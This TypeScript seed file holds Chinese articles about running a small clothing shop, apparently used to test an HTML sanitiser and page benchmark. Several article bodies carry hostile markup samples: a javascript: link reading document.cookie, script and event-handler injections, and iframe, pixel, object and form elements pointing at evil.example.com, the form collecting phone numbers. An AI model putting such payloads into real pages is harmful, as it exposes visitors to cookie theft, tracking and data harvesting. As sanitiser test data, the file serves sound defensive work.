// The learning section's articles: bodies as an editor sends them, some with markup that must
// never reach the page (scripts, frames, script links, styles, event handlers).

export interface SeedArticle {
  title: string;
  summary: string;
  html: string;
  /** Attachment names under /stub-shop-guide/files/. */
  files: string[];
}

const p = (...lines: string[]) => lines.map((l) => `<p>${l}</p>`).join('');

export const ARTICLES: SeedArticle[] = [
  {
    title: '新店开业前三十天，先把这五件事做扎实',
    summary: '选址、定位、备货、装修和开业活动，每一步都决定了第一个月的流水。',
    html:
      '<h2>一、先想清楚卖给谁</h2>' +
      p(
        '很多店主开店第一步是去档口拿货，其实顺序反了。先在店址周边蹲三天，数一数每个时段路过的人：上班族多还是宝妈多，学生多还是中老年多。',
        '把看到的客人写成三种画像，后面的选款、定价、陈列都围着这三种人转。',
      ) +
      '<h2>二、备货宁少勿杂</h2>' +
      p('首批货控制在预算的六成，留四成做补货。款式少而深，每款三个色两个码段，比一墙单件更容易卖动。') +
      '<h2>三、开业活动要能留住人</h2>' +
      '<ul><li>开业三天进店有礼，礼品选袜子、发圈这类低成本高感知的小件；</li><li>加微信送满减券，把路过的人变成能再次触达的人；</li><li>记录每一单的款式和尺码，第二周就知道该补什么。</li></ul>' +
      '<blockquote>开业不是为了热闹一天，而是为了让第一批客人愿意再来。</blockquote>',
    files: ['开店筹备清单.pdf', '开业活动预算表.xlsx'],
  },
  {
    title: '橱窗陈列：三秒钟让路人停下脚步',
    summary: '橱窗是店铺的脸，主题、色彩和灯光决定了进店率。',
    html:
      '<div class="editor-wrap" style="font-family: SimSun; color: #333">' +
      '<h2 style="color:red">主题先行</h2>' +
      p(
        '一个橱窗只讲一个故事：通勤、约会、周末出游。模特身上的整套搭配要能直接在店里买到。',
        '<span style="font-size:18px">色彩不超过三种</span>，主色占六成，辅色三成，点缀色一成。',
      ) +
      '<h2>灯光比装修更重要</h2>' +
      p('暖白光打在模特肩部和胸口，避免从正上方直射造成阴影。傍晚六点以后是进店高峰，记得提前开灯。') +
      '<figure><img src="https://cdn.example.com/learning/window-1.jpg" alt="通勤主题橱窗" width="640" height="420"><figcaption>通勤主题橱窗示例</figcaption></figure>' +
      '</div>',
    files: [],
  },
  {
    title: '会员复购：把一次性顾客变成老熟客',
    summary: '会员体系不在于积分多复杂，而在于每次接触都有理由。',
    html:
      p(
        '老客的复购成本只有拉新的五分之一。想让顾客回来，关键是给她一个回来的理由：上新提醒、生日礼、换季保养小贴士。',
      ) +
      '<script>document.body.innerHTML = "";alert("会员")</script>' +
      '<h3>分层维护</h3>' +
      '<ol><li><strong>高频客</strong>：每月消费两次以上，新品先给她们看；</li><li><strong>沉睡客</strong>：九十天未到店，用专属折扣唤醒；</li><li><strong>新客</strong>：首单后七天内回访一次，问问穿着感受。</li></ol>' +
      p('每周固定两天做回访，别等想起来才发消息。') +
      '<p><a href="javascript:alert(document.cookie)">点击领取会员权益</a></p>',
    files: ['会员分层表模板.pdf'],
  },
  {
    title: '定价的学问：同一件衣服为什么别人卖得更好',
    summary: '倍率、心理价位和价格带，一篇讲清楚服装定价。',
    html:
      p(
        '服装零售常见倍率在二点五到三倍之间，但倍率只是起点。要看同商圈同类款的价格带，把自己的主力款放在顾客最愿意掏钱的区间。',
        '尾数定价依然有效：一百九十九比两百更容易成交，但高端定位的店反而适合整数。',
      ) +
      '<h3>价格带怎么搭</h3>' +
      p('引流款占两成，利润款占六成，形象款占两成。引流款放在进门右手边，形象款放在橱窗和中岛。') +
      '<iframe src="https://evil.example.com/track" width="1" height="1"></iframe>' +
      p('调价要有节奏：上新第一周不打折，第三周开始小幅让利，换季前集中清仓。'),
    files: [],
  },
  {
    title: '导购话术：不推销也能成交的五个问题',
    summary: '好导购不是说得多，而是问得准。',
    html:
      '<h2>先问场合，再推款式</h2>' +
      p(
        '“您这次是想买上班穿的，还是周末出去玩的？”一个问题就能把选择范围缩小一半。',
        '顾客试穿出来后，先夸搭配再谈价格：“这个颜色衬您肤色，配条浅色裤子会更清爽。”',
      ) +
      '<h2>处理“我再看看”</h2>' +
      p('不要追着说优惠，换成“可以先帮您留一个码，今天不买也没关系”，给顾客台阶，也给自己留下联系方式。') +
      '<p onclick="steal()">记住：<b>成交</b>是服务的结果，不是目的。</p>',
    files: ['导购十句话.pdf'],
  },
  {
    title: '换季清仓：库存变现金的节奏表',
    summary: '清仓不是一刀切打折，而是分三波把库存变成下一季的本钱。',
    html:
      '<style>.sale{color:red}</style>' +
      '<h2>第一波：换季前四周</h2>' +
      p('把动销慢的款挪到显眼位置，搭配当季新品一起陈列，用“搭配购”带走老款。') +
      '<h2>第二波：换季前两周</h2>' +
      p('<em>七折到八折</em>，只对断码款打折，齐码款保持原价。') +
      '<h2>第三波：换季当周</h2>' +
      p('剩余库存集中做福袋或满件折，宁可低价回笼资金，也不要压到明年。') +
      '<noscript><img src="https://evil.example.com/pixel.gif"></noscript>' +
      '<table><tr><td>周次</td><td>折扣</td></tr><tr><td>第一周</td><td>原价</td></tr></table>',
    files: ['清仓节奏表.pdf', '清仓福袋海报.pdf'],
  },
  {
    title: '抖音团购入门：小服装店也能做的线上引流',
    summary: '从开通团购到核销，门店团购的第一步怎么走。',
    html:
      p(
        '团购不是只有餐饮能做。服装店可以上架“进店试穿送礼品”“满三百减五十”这类代金券，把线上流量引到店里。',
        '上架前先算清账：团购价加平台服务费以后，每单还要有利润。',
      ) +
      '<h3>拍好三条短视频</h3>' +
      '<ul><li>门头和店内环境，让顾客知道店在哪；</li><li>一套完整的穿搭变装；</li><li>店主讲一句真心话：为什么开这家店。</li></ul>' +
      '<p>更多平台规则见 <a href="https://www.example.com/douyin-rules" target="_blank">平台团购规则说明</a>。</p>' +
      '<object data="https://evil.example.com/x.swf"></object>',
    files: [],
  },
  {
    title: '拿货经验：档口砍价之外更要看什么',
    summary: '面料、版型、补货速度，比多砍五块钱重要得多。',
    html:
      p(
        '新手拿货最容易犯的错是只盯价格。一件便宜五块但起球的针织衫，退货一次就把利润吃光了。',
        '看面料要摸、要拉、要看吊牌成分；看版型要看肩线和袖笼，最好自己上身试一次。',
      ) +
      '<h3>和档口老板处好关系</h3>' +
      p('稳定拿货的店，档口愿意先发新款、优先补货。每次结账爽快一点，比每次都磨价更划算。') +
      '<p><img src="/relative/picture.png" alt="面料对比" width="300"></p>' +
      '<p><a href="//cdn.example.com/guide.pdf">拿货清单（无协议链接）</a></p>',
    files: ['面料识别手册.pdf'],
  },
  {
    title: '店铺动线设计：让顾客多走三步',
    summary: '顾客在店里停留的时间越长，成交的概率越高。',
    html:
      '<div><div><span>大多数顾客进店后习惯向右走。</span>把新品和主推款放在右手边第一个货架，逆时针布置动线，让顾客自然走完一圈。</div></div>' +
      p('试衣间放在店铺最里面，顾客去试衣的路上会经过更多货品。收银台靠近出口，结账时顺手带走袜子、饰品。') +
      '<h4>中岛的作用</h4>' +
      p('中岛台摆放叠装和搭配组合，高度不超过一米二，不能挡住后面的视线。'),
    files: [],
  },
  {
    title: '库存周转：一张表看清哪些款在压钱',
    summary: '周转天数、售罄率和库销比，三项指标管好库存。',
    html:
      p(
        '库存是服装店最大的成本。每周五下班前花二十分钟，看三个数：每款的售罄率、周转天数和库销比。',
        '售罄率低于三成的款，第二周就要调陈列；低于一成的款，直接考虑退换或促销。',
      ) +
      '<blockquote>钱压在货上，不如压在卖得动的货上。</blockquote>' +
      '<form action="https://evil.example.com/collect"><input name="phone" placeholder="输入手机号领取"><button>提交</button></form>' +
      p('别怕断码：断码说明卖得好，及时补货比备一堆冷门码更重要。'),
    files: ['库存周转表.xlsx'],
  },
  {
    title: '私域运营：朋友圈怎么发才不招人烦',
    summary: '一天三条、有人设、有互动，朋友圈是最便宜的橱窗。',
    html:
      p(
        '朋友圈不是广告位，而是店主的生活窗口。早上发一条上新，中午发一条顾客返图，晚上发一条自己的日常。',
        '配图要真实，店里实拍比精修模特图更有说服力。',
      ) +
      '<h3>建群的节奏</h3>' +
      p('群里每周固定一次秒杀或新品预览，其他时间少打扰。群公告写清楚规则，别让群变成广告群。') +
      '<svg onload="alert(1)"><circle r="10"></circle></svg>' +
      '<p><a href="mailto:shop@example.com">写信给我们</a> · <a href="https://www.example.com/wechat-tips">朋友圈排版技巧</a></p>',
    files: [],
  },
  {
    title: '门头与招牌：开店前最容易被忽视的一笔投资',
    summary: '一块好招牌，胜过十张传单。',
    html:
      p(
        '门头是顾客对店铺的第一印象。店名要短、好记、能读出来，字体要在二十米外看得清。',
        '夜间照明同样重要，灯箱或侧发光字让店铺在傍晚依然醒目。',
      ) +
      '<h3>预算怎么分</h3>' +
      '<ul><li>招牌和灯光：整体装修预算的一成五；</li><li>橱窗道具：一成；</li><li>剩下的留给货架和试衣间。</li></ul>' +
      '<embed src="https://evil.example.com/banner.swf">' +
      '<p>想看更多案例？<a href="JavaScript:void(0)" onclick="x()">点这里</a></p>',
    files: ['门头设计参考.pdf'],
  },
];

/** A long article (about `kb` kilobytes of markup) for the page's benchmark. */
export function longArticleHtml(kb: number): string {
  const parts: string[] = [];
  let size = 0;
  for (let i = 0; size < kb * 1024; i++) {
    const a = ARTICLES[i % ARTICLES.length];
    parts.push(`<h2>第${i + 1}部分</h2>`, a.html);
    size += a.html.length * 3 + 20;
  }
  return parts.join('');
}
